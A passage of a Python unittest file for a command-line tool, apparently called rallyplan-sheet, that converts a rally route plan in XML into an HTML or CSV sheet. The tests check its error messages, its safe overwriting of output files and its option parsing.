            (["missing.xml"], "cannot read 'missing.xml': no such file"),
            # A link that leads nowhere, as the roster's says too.
            (["dangling.xml"], "cannot read 'dangling.xml': no such file"),
            (["broken.xml"], "cannot read 'broken.xml'"),
            (["."], "cannot read '.': it is not a readable file (%s)"
             % ("Access denied" if ON_WINE else "not a regular file")),
            (["plan.xml", "plan.xml"], "would be written over the document 'plan.xml'"),
            (["plan.xml", "link.html"], "would be written over the document 'plan.xml'"),
            (["plan.xml", "no-folder/plan.html"], "cannot write 'no-folder/plan.html'"),
        ]
        for args, message in cases:
            with self.subTest(args=args):
                result = self.sheet(*args)
                self.assertEqual(1, result.returncode)
                self.assertIn(message, result.stderr.decode())
        self.assertEqual(SAMPLE, self.read("plan.xml"))
        self.assertEqual(["broken.xml", "dangling.xml", "link.html", "plan.xml"], sorted(os.listdir(self.folder)))

    def test_the_sheet_is_replaced_whole_not_written_in_place(self):
        self.write("plan.xml", SAMPLE)
        self.write("old.html", "the sheet of last week")
        # A second name for the old sheet sees whether its bytes were overwritten.
        os.link(self.path("old.html"), self.path("plan.html"))
        self.assertEqual(0, self.sheet("plan.xml").returncode)
        self.assertEqual(b"the sheet of last week", self.read("old.html"))
        self.assertIn(b"Quarry Run", self.read("plan.html"))
        self.assertEqual(["old.html", "plan.html", "plan.xml"], sorted(os.listdir(self.folder)))


class CommandLine(SheetTest):
    OPTIONS = ["--rows N", "--first-row 0|1", "--late MINUTES", "--min-gap KM", "--fuel-range KM",
               "--max-speed KPH", "--csv", "-h, --help", "-V, --version"]

    def test_help_names_every_option_and_its_default(self):
        for flag in ("--help", "-h"):
            with self.subTest(flag):
                result = self.sheet(flag)
                self.assertEqual((0, b""), (result.returncode, result.stderr))
                shown = result.stdout.decode()
                self.assertTrue(shown.startswith("usage: rallyplan-sheet [--rows N]"), shown)
                for option in self.OPTIONS:
                    self.assertIn("  " + option, shown)
                for default in ("(default 0)", "(default 60)", "(default 5)", "(default 80", "(default 60;"):
                    self.assertIn(default, shown)
                self.assertEqual([], os.listdir(self.folder))

    def test_version(self):
        for flag in ("--version", "-V"):
            with self.subTest(flag):
                result = self.sheet(flag, "plan.xml")
                self.assertEqual(0, result.returncode)
                self.assertRegex(result.stdout.decode(), r"^rallyplan-sheet \d+\.\d+\.\d+\n$")
                if VERSION:
                    self.assertEqual("rallyplan-sheet %s\n" % VERSION, result.stdout.decode())

    def test_unknown_options_and_bad_values_write_nothing(self):
        self.write("plan.xml", SAMPLE)
        cases = [
            (["-x", "plan.xml"], "unknown option '-x'"),
            (["plan.xml", "--colour"], "unknown option '--colour'"),
            (["-v", "plan.xml"], "unknown option '-v'"),
            (["--rows", "five", "plan.xml"], "--rows takes a whole number from 0 to 500, not 'five'"),
            (["--late=", "plan.xml"], "--late takes a whole number"),
            (["--first-row", "2", "plan.xml"], "--first-row takes a whole number from 0 to 1"),
            ([], "no document named"),
        ]
        for args, reason in cases:
            with self.subTest(args=args):
                result = self.sheet(*args)
                self.assertEqual(2, result.returncode)
                self.assertEqual(b"", result.stdout)
                lines = result.stderr.decode().split("\n")
                self.assertEqual("rallyplan-sheet: " + reason, lines[0][:len(reason) + 17])
                self.assertEqual(["Try 'rallyplan-sheet --help'.", ""], lines[1:])
        self.assertEqual(["plan.xml"], os.listdir(self.folder))

    def test_options_anywhere_before_the_double_dash(self):
        self.write("plan.xml", SAMPLE)
        for args, written in [(["plan.xml", "--csv"], "plan.csv"), (["plan.xml", "day.csv", "--csv"], "day.csv"),
                              (["plan.xml", "--csv", "day.csv"], "day.csv"),
                              (["plan.xml", "--rows=2", "day.html", "--first-row", "1"], "day.html")]:
            with self.subTest(args):
                result = self.sheet(*args)
                self.assertEqual((0, b""), (result.returncode, result.stderr))
                self.assertEqual("Route sheet written to '%s'.\n" % written, result.stdout.decode())
                data = self.read(written)
                self.assertEqual(written.endswith(".csv"), not data.startswith(b"<!DOCTYPE"), written)
                if written == "day.html":
                    self.assertIn(b"Row 2", data)
                    self.assertNotIn(b"Row 0", data)
                os.remove(self.path(written))
        self.assertEqual(["plan.xml"], os.listdir(self.folder))

    def test_double_dash_ends_the_options(self):
        self.write("-plan.xml", SAMPLE)
        result = self.sheet("--", "-plan.xml")
        self.assertEqual(0, result.returncode, result.stderr)
        self.assertEqual(b"Route sheet written to '-plan.html'.\n", result.stdout)
        self.assertIn(b"Quarry Run", self.read("-plan.html"))


if __name__ == "__main__":
    unittest.main()
